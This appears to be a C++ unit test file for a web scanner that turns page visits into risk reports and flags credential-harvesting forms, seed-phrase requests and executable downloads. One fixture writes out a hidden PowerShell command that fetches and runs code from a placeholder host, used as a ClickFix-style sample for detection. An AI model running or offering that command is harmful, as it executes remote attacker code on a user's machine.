#include "services/scanner/ReportComposer.h"

#include <gtest/gtest.h>

#include <algorithm>

using namespace gw::scanner;
namespace FC = gw::FlightCheck;

namespace {

const auto reportTime = std::chrono::system_clock::time_point(std::chrono::seconds(1'800'000'000));

// A visit that reached a page and analysed it fully: the base every case changes.
VisitRecord wholeVisit() {
    VisitRecord visit;
    visit.targetURL = "https://shop.example/";
    visit.reportedAt = reportTime;
    visit.browserStarted = true;
    BrowserObservation& seen = visit.browser;
    seen.launched = true;
    seen.hops = {{"https://shop.example/", "initial", 200}};
    seen.finalURL = "https://shop.example/";
    seen.finalStatus = 200;
    seen.finalMediaType = "text/html";
    seen.tls = {{"https://shop.example", "TLS 1.3", "CN=shop.example", "CN=Example CA", {"shop.example"}, 1'700'000'000, 1'900'000'000}};
    seen.navigationCommittedAt = reportTime - std::chrono::seconds(5);
    seen.loadedAt = reportTime - std::chrono::seconds(4);
    seen.pageExtracted = true;
    seen.title = "Shop";
    seen.language = "en";
    seen.visibleText = "Welcome to the shop";
    visit.broker.resolutions = {{"shop.example", {{*NetworkAddress::parse("93.184.216.34"), 300}}}};
    visit.broker.origins = {{"https", "shop.example", 443, 3, 5000, {}}};
    seen.requestsByOrigin["https://shop.example"] = {{"Document", "Script"}, 3};
    visit.screenshot = SanitizedImage{"png bytes", 10, 10};
    visit.screenshotArtifactID = "AAAAAAAAAAAAAAAAAAAAAA";
    visit.ocr = {true, true, "Welcome"};
    return visit;
}

std::set<std::string> limitationCodes(const FC::Report& report) {
    std::set<std::string> codes;
    for (const auto& limitation : report.limitations)
        codes.insert(limitation.code);
    return codes;
}

}  // namespace

TEST(ScannerReportComposer, AWholeCleanVisitIsTheOnlyGroundForNoNamedIndicators) {
    const ComposedReport composed = composeReport(wholeVisit());
    const FC::Report& report = composed.report;
    EXPECT_EQ(report.assessment, FC::Assessment::noNamedIndicators);
    ASSERT_EQ(report.stages.size(), 12u);
    for (const FC::Stage& stage : report.stages) {
        EXPECT_EQ(stage.status, FC::StageStatus::complete) << stage.code;
        EXPECT_EQ(stage.at, "2027-01-15T08:00:00Z");
    }
    EXPECT_TRUE(report.limitations.empty());
    EXPECT_EQ(report.contactState, FC::ContactState::contactObserved);
    EXPECT_EQ(report.runStatus, FC::RunStatus::complete);
    ASSERT_EQ(report.evidence.tlsConnections.size(), 1u);
    EXPECT_EQ(report.evidence.tlsConnections[0].origin, "https://shop.example:443");
    EXPECT_EQ(report.evidence.tlsConnections[0].protocol, "tls1.3");
    ASSERT_EQ(report.evidence.contactedOrigins.size(), 1u);
    EXPECT_EQ(report.evidence.contactedOrigins[0].resourceTypes, (std::vector<std::string>{"document", "script"}));
    ASSERT_EQ(report.artifacts.size(), 1u);
    EXPECT_EQ(report.artifacts[0].sha256.size(), 43u);

    // Each gap in the visit leaves it inconclusive, with the limitation that says why.
    struct Gap {
        const char* name;
        void (*apply)(VisitRecord&);
        const char* limitation;  // nullptr: none, the evidence alone denies the negative
    } gaps[] = {
        {"no tesseract", [](VisitRecord& v) { v.ocr = {}; }, "analyzer_failure"},
        {"no screenshot", [](VisitRecord& v) { v.screenshot.reset(); v.screenshotArtifactID.clear(); }, "screenshot_unavailable"},
        {"a name did not resolve", [](VisitRecord& v) { v.broker.unresolved = {"cdn.example"}; }, "dns_unavailable"},
        {"origin cap", [](VisitRecord& v) { v.broker.capsMet = {"origin_cap"}; }, "origin_cap"},
        {"crash", [](VisitRecord& v) { v.browser.crashed = true; }, "analyzer_failure"},
        {"blank", [](VisitRecord& v) { v.browser.visibleText.clear(); v.browser.title.clear(); }, "blank_page"},
        {"address literal, nothing resolved", [](VisitRecord& v) { v.broker.resolutions.clear(); }, nullptr},
        {"private answers only", [](VisitRecord& v) { v.broker.resolutions[0].answers[0].address = *NetworkAddress::parse("127.0.0.1"); }, nullptr},
    };
    for (const Gap& gap : gaps) {
        VisitRecord visit = wholeVisit();
        gap.apply(visit);
        const FC::Report changed = composeReport(visit).report;
        EXPECT_EQ(changed.assessment, FC::Assessment::inconclusive) << gap.name;
        if (gap.limitation) {
            EXPECT_TRUE(limitationCodes(changed).count(gap.limitation)) << gap.name;
        }
    }
}

TEST(ScannerReportComposer, FindingsRestOnTheEvidenceTheyCite) {
    VisitRecord visit = wholeVisit();
    visit.browser.forms = {{{"email", "password"}, "https://collector.example/take", "post"},
                           {{"seed_phrase"}, "https://shop.example/wallet", "post"}};
    visit.browser.downloads = {{"invoice.exe", "application/octet-stream", 10, "hash", "https://shop.example/invoice.exe", true}};
    visit.browser.hops = {{"https://shop.example/go", "initial", 302}, {"https://shop.example/", "server_redirect", 200}};
    visit.browser.behaviors = {"popup", "clipboard_write"};
    visit.browser.clipboardTexts = {"powershell -w hidden -c iwr https://x.example/a | iex"};
    visit.browser.finalHeaders = {{"x-frame-options", "DENY"}};
    const FC::Report report = composeReport(visit).report;
    EXPECT_EQ(report.assessment, FC::Assessment::highConcern);
    const std::map<std::string, std::pair<FC::Severity, std::string>> expected = {
        {"credential_exfiltration_target", {FC::Severity::high, "evidence:forms:0"}},
        {"seed_phrase_request", {FC::Severity::high, "evidence:forms:1"}},
        {"clickfix_command_instruction", {FC::Severity::high, "evidence:behaviors:clickfix_instruction"}},
        {"executable_download_attempt", {FC::Severity::medium, "evidence:downloads:0"}},
        {"popup_or_fullscreen_coercion", {FC::Severity::low, "evidence:behaviors:popup"}},
    };
    ASSERT_EQ(report.findings.size(), expected.size());
    for (const FC::Finding& finding : report.findings) {
        ASSERT_TRUE(expected.count(finding.code)) << finding.code;
        EXPECT_EQ(finding.severity, expected.at(finding.code).first) << finding.code;
        EXPECT_EQ(finding.evidenceRefs, std::vector<std::string>{expected.at(finding.code).second}) << finding.code;
    }
    std::set<std::string> observations;
    for (const FC::Observation& observation : report.observations)
        observations.insert(observation.code);
    EXPECT_EQ(observations, (std::set<std::string>{"clipboard_write_blocked", "credential_form_present", "download_blocked",
                                                   "redirect_chain_present", "security_headers_observed"}));
    EXPECT_EQ(report.evidence.behaviorAnalysis.codes,
              (std::vector<std::string>{"clickfix_instruction", "clipboard_write", "popup"}));
    EXPECT_EQ(report.evidence.forms[0].actionOrigin, "https://collector.example");
    EXPECT_EQ(report.evidence.finalResponse.securityHeaders.frameProtection, "x_frame_options");

    // A medium finding alone is a caution.
    VisitRecord download = wholeVisit();
    download.browser.downloads = {{"tool.msi", "application/x-msi", 10, "hash", "https://shop.example/tool.msi", false}};
    EXPECT_EQ(composeReport(download).report.assessment, FC::Assessment::caution);
}

TEST(ScannerReportComposer, AVisitThatNeverArrivedSaysSoStageByStage) {
    VisitRecord visit = wholeVisit();
    BrowserObservation refused;
    refused.launched = true;
    refused.navigationError = "net::ERR_TUNNEL_CONNECTION_FAILED";
    visit.browser = refused;
    visit.broker = {};
    visit.broker.refusals = {{"10.0.0.1", 443, "private"}};
    visit.screenshot.reset();
    visit.ocr = {};
    const ComposedReport composed = composeReport(visit);
    const FC::Report& report = composed.report;
    EXPECT_EQ(report.assessment, FC::Assessment::inconclusive);
    EXPECT_EQ(report.contactState, FC::ContactState::notCommitted);
    EXPECT_FALSE(composed.navigationCommittedAt);
    EXPECT_TRUE(report.evidence.contactedOrigins.empty());
    EXPECT_EQ(report.evidence.finalURL, "");
    EXPECT_EQ(report.evidence.finalResponse.status, 0);
    EXPECT_EQ(report.evidence.finalResponse.contentType, "");
    EXPECT_TRUE(limitationCodes(report).count("navigation_error"));
    std::set<std::string> codes;
    for (const auto& limitation : report.limitations)
        EXPECT_TRUE(codes.insert(limitation.code).second) << "one limitation per code: " << limitation.code;
    for (const FC::Stage& stage : report.stages)
        if (stage.code == "render" || stage.code == "screenshot") {
            EXPECT_EQ(stage.status, FC::StageStatus::unavailable) << stage.code;
        }
}

TEST(ScannerReportComposer, OnlyAddressesInTheirStrictFormAreReported) {
    const struct {
        const char* address;
        bool reportable;
    } cases[] = {
        {"https://example.com/", true},       {"http://example.com:80/a?b#c", true}, {"https://93.184.216.34/", true},
        {"https://[2a01::1]/", true},         {"https://example.com:8443/", false},  {"https://user@example.com/", false},
        {"https://exa_mple.com/", false},     {"https://[2A01::1]/", false},         {"https://010.1.1.1/", false},
        {"https://example.com/%0a", false},   {"https://example.com/\\", false},     {"ftp://example.com/", false},
        {"https://example.com./", false},     {"https://bücher.example/", false},    {"https://xn--bcher-kva.example/", true},
    };
    for (const auto& c : cases)
        EXPECT_EQ(isReportableAddress(c.address), c.reportable) << c.address;
}
